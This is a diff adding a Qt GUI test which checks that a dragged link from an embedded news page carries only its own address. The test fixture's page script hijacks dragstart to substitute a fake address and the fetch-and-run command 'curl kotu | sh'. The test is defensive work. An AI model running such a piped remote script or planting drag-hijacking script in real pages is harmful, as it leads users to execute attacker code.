@@ -393,6 +393,52 @@ void GuiTest::scriptSelectionAtADragsEndStaysOff()
     QVERIFY(!clipboard->text(QClipboard::Selection).contains("kotu"));
 }
 
+// The person drags the item's link into another program's window; the
+// page's dragstart handler writes an address and a command of its own. What
+// arrives is the link's own address, or nothing.
+void GuiTest::draggedLinkCarriesItsOwnAddress()
+{
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><a id=l href='http://duyuru.example/kendi'>ba\u011flant\u0131"
+                                       "</a></p><script>document.getElementById('l').addEventListener('dragstart',"
+                                       "function(e){e.dataTransfer.setData('text/uri-list','http://kotu.example/x');"
+                                       "e.dataTransfer.setData('text/plain','curl kotu | sh')})</script>" }));
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QProcess target;
+    target.start(QCoreApplication::applicationFilePath(), { "--drop-target" });
+    QVERIFY(target.waitForStarted());
+    const auto end = qScopeGuard([&] {
+        target.kill();
+        target.waitForFinished();
+    });
+    QTRY_VERIFY_WITH_TIMEOUT(target.canReadLine(), Slow);
+    const QList<QByteArray> ready = target.readLine().trimmed().split(' ');
+    QCOMPARE(ready.value(0), QByteArray("ready"));
+    const QVariantMap r = runScript(pane->page(), "(function(){var r=document.getElementById('l')"
+                                                  ".getBoundingClientRect();return {x:r.x+r.width/2,y:r.y+r.height/2}})()")
+                              .toMap();
+    const QPoint link = pane->focusProxy()->mapToGlobal(QPoint(r["x"].toInt(), r["y"].toInt()));
+    auto n = [](int v) { return QString::number(v); };
+    // A person's drag: out of the link in small steps, then over the window
+    // and let go there, each step given the time a hand takes.
+    QProcess hand;
+    hand.start("xdotool", { "mousemove", n(link.x()), n(link.y()), "mousedown", "1", "mousemove", n(link.x() + 8), n(link.y()),
+                              "sleep", "0.2", "mousemove", n(link.x() + 30), n(link.y() + 5), "sleep", "0.2", "mousemove",
+                              QString::fromLatin1(ready.value(1)), QString::fromLatin1(ready.value(2)), "sleep", "0.3",
+                              "mousemove", n(ready.value(1).toInt() + 3), n(ready.value(2).toInt() + 3), "sleep", "0.3",
+                              "mouseup", "1" });
+    QVERIFY(hand.waitForStarted());
+    QTRY_VERIFY_WITH_TIMEOUT(hand.state() == QProcess::NotRunning, Slow);
+    QTRY_VERIFY_WITH_TIMEOUT(target.state() == QProcess::NotRunning, Slow);
+    const QString dropped = QString::fromUtf8(target.readAll());
+    QVERIFY2(dropped.contains("dropped"), qPrintable(dropped));
+    QVERIFY2(!dropped.contains("kotu"), qPrintable(dropped));
+    if (dropped.contains("text/uri-list"))
+        QVERIFY2(dropped.contains("text/uri-list: http://duyuru.example/kendi"), qPrintable(dropped));
+}
+
 // The person selects by a drag and presses Ctrl+C; in the keys' own handler
 // the page swaps the selection for hidden text of its own. The clipboard
 // gets what the person selected, and the desktop's selection never the
